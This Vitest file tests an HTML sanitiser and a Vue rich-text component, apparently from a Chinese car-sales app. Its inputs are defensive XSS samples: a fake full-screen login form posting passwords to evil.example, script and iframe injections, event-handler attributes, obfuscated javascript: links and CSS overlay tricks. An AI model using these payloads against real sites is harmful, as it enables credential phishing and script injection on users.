// @vitest-environment jsdom
// DOMPurify needs a browser-grade HTML parser; happy-dom drops plain paragraphs.
import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import { clickedLinkAddress, sanitizeHtml } from '@/utils/html'
import RichHtml from '@/components/rich-html.vue'
import * as navigation from '@/platform/navigation'

/** Parses the sanitised text back, so the checks read the DOM the screen would get. */
function dom(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml: the takeover corpus', () => {
  it('drops a fake password form that covers the screen and posts to another site', () => {
    const box = dom(
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
        '<form action="https://evil.example/steal" method="post"><p>请重新登录</p>' +
        '<input name="pwd" type="password"><button formaction="https://evil.example">登录</button></form></div>',
    )
    expect(box.querySelector('form, input, button')).toBeNull()
    expect(box.innerHTML).not.toMatch(/evil\.example|position|z-index|inset/)
    expect(box.textContent).toContain('请重新登录')
    expect(box.querySelector('div')?.getAttribute('style')).toBe('background:#fff')
  })

  it.each([
    ['a style element', '<style>body{display:none}</style><p>x</p>', /style|display/],
    ['a link element', '<link rel="stylesheet" href="https://evil.example/a.css"><p>x</p>', /link|evil/],
    ['a script', '<script>window.__hit=1</script><p>x</p>', /script|__hit/],
    ['an inline frame', '<iframe src="https://evil.example"></iframe><p>x</p>', /iframe|evil/],
    ['svg with script', '<svg><script>alert(1)</script></svg><p>x</p>', /svg|alert/],
    ['a select and a textarea', '<select><option>a</option></select><textarea>t</textarea><p>x</p>', /select|option|textarea/],
    ['the app\u2019s own overlay class', '<div class="van-overlay" id="app"><p>x</p></div>', /class|van-overlay|id=/],
  ])('drops %s', (_name, html, gone) => {
    const out = sanitizeHtml(html)
    expect(out).not.toMatch(gone)
    expect(out).toContain('<p>x</p>')
  })

  it.each([
    'position: fixed',
    'POSITION:absolute',
    '-webkit-transform: translateY(-100px)',
    'transform:scale(50)',
    'top:0',
    'z-index: 10',
    'inset-inline-start: 0',
    'p\\osition: fixed',
    'color:red/*;*/position:fixed',
    'background:url(https://evil.example/t.png)',
    'width: expression(alert(1))',
  ])('strips the declaration %s and keeps the safe ones', (declaration) => {
    const el = dom(`<p style="color:#333; ${declaration}; font-weight:bold">t</p>`).querySelector('p')!
    const style = el.getAttribute('style') ?? ''
    expect(style).not.toMatch(/position|transform|top|z-index|inset|url|expression|\\/i)
    expect(style).toContain('font-weight:bold')
  })

  it('removes every event attribute', () => {
    const out = sanitizeHtml(
      '<img src="https://cdn.example/a.jpg" onerror="alert(1)" onload="x()"><p onclick="y()" onmouseover="z()">t</p>' +
        '<video src="https://cdn.example/v.mp4" onplay="p()"></video>',
    )
    expect(out).not.toMatch(/on[a-z]+=/i)
    expect(out).toContain('src="https://cdn.example/a.jpg"')
    expect(out).toContain('<video')
  })

  it.each([
    ['javascript:alert(1)'],
    ['JaVaScRiPt:alert(1)'],
    [' javascript:alert(1)'],
    ['java\tscript:alert(1)'],
    ['&#106;avascript:alert(1)'],
    ['vbscript:msgbox(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['//evil.example/a'],
    ['/pages/login/index'],
    ['mailto:a@b.example'],
  ])('leaves a link to %s without an address', (href) => {
    const a = dom(`<a href="${href}">链接</a>`).querySelector('a')!
    expect(a.getAttribute('href')).toBeNull()
    expect(a.textContent).toBe('链接')
  })

  it('keeps http and https links, without a target, opened with no opener', () => {
    const box = dom('<a href="HTTPS://shop.example/a?x=1&y=2" target="_top">a</a><a href="http://b.example">b</a>')
    const [a, b] = [...box.querySelectorAll('a')]
    expect(a.getAttribute('href')).toBe('HTTPS://shop.example/a?x=1&y=2')
    expect(a.getAttribute('target')).toBeNull()
    expect(a.getAttribute('rel')).toBe('noopener noreferrer')
    expect(b.getAttribute('href')).toBe('http://b.example')
  })

  it.each([null, undefined, 42, {}, ''])('reads %s as empty', (value) => {
    expect(sanitizeHtml(value)).toBe('')
  })

  it('keeps ordinary rich text as it is', () => {
    const html = '<p>车况<strong>精品</strong></p><ul><li>一手车</li></ul><img src="https://cdn.example/a.jpg" alt="">'
    expect(sanitizeHtml(html)).toBe(html)
  })
})

describe('RichHtml', () => {
  it('opens a tapped http link in the external web page and never follows it in place', async () => {
    const open = vi.spyOn(navigation, 'navigateTo').mockReturnValue(true)
    const w = mount(RichHtml, {
      props: { html: '<p>见 <a href="https://shop.example/a?x=1&amp;y=2"><b>详情</b></a> 与 <a href="javascript:alert(1)">坏</a></p>' },
      attachTo: document.body,
    })
    const links = w.findAll('a')
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    links[0]!.find('b').element.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(open).toHaveBeenCalledWith('/pages/public/webview?url=' + encodeURIComponent('https://shop.example/a?x=1&y=2'))

    open.mockClear()
    const bad = new MouseEvent('click', { bubbles: true, cancelable: true })
    links[1]!.element.dispatchEvent(bad)
    expect(bad.defaultPrevented).toBe(true)
    expect(open).not.toHaveBeenCalled()
    await w.find('p').trigger('click')
    expect(open).not.toHaveBeenCalled()
    w.unmount()
  })

  it('tells a click on no link apart', () => {
    const p = document.createElement('p')
    expect(clickedLinkAddress({ target: p } as unknown as Event)).toBe('')
  })
})
